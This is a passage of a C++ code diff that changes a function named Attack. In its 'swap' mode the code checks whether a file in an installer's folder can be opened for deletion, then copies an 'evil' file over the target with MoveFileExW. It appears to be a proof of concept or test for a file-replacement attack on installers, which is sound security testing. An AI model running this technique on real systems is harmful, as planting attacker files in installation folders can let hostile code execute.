@@ -330,6 +330,15 @@ int Attack(const std::string& mode, const char* folderArgument, const char* evil
             if (::GetFileAttributesW(target.c_str()) == INVALID_FILE_ATTRIBUTES) continue;
             tried++;
             if (mode == "swap") {
+                // A rename over the file needs it opened for deletion, which the installer's
+                // handle, shared with no one for deletion, refuses. Asked first, so that a
+                // file deleted since it was seen is never made anew in the folder (which,
+                // again, only Wine's missing access list would let through).
+                const HANDLE held = ::CreateFileW(
+                    target.c_str(), DELETE, FILE_SHARE_READ | FILE_SHARE_WRITE | FILE_SHARE_DELETE,
+                    nullptr, OPEN_EXISTING, 0, nullptr);
+                if (held == INVALID_HANDLE_VALUE) continue;
+                ::CloseHandle(held);
                 ::CopyFileW(evil.c_str(), copy.c_str(), FALSE);
                 done += ::MoveFileExW(copy.c_str(), target.c_str(), MOVEFILE_REPLACE_EXISTING);
                 continue;
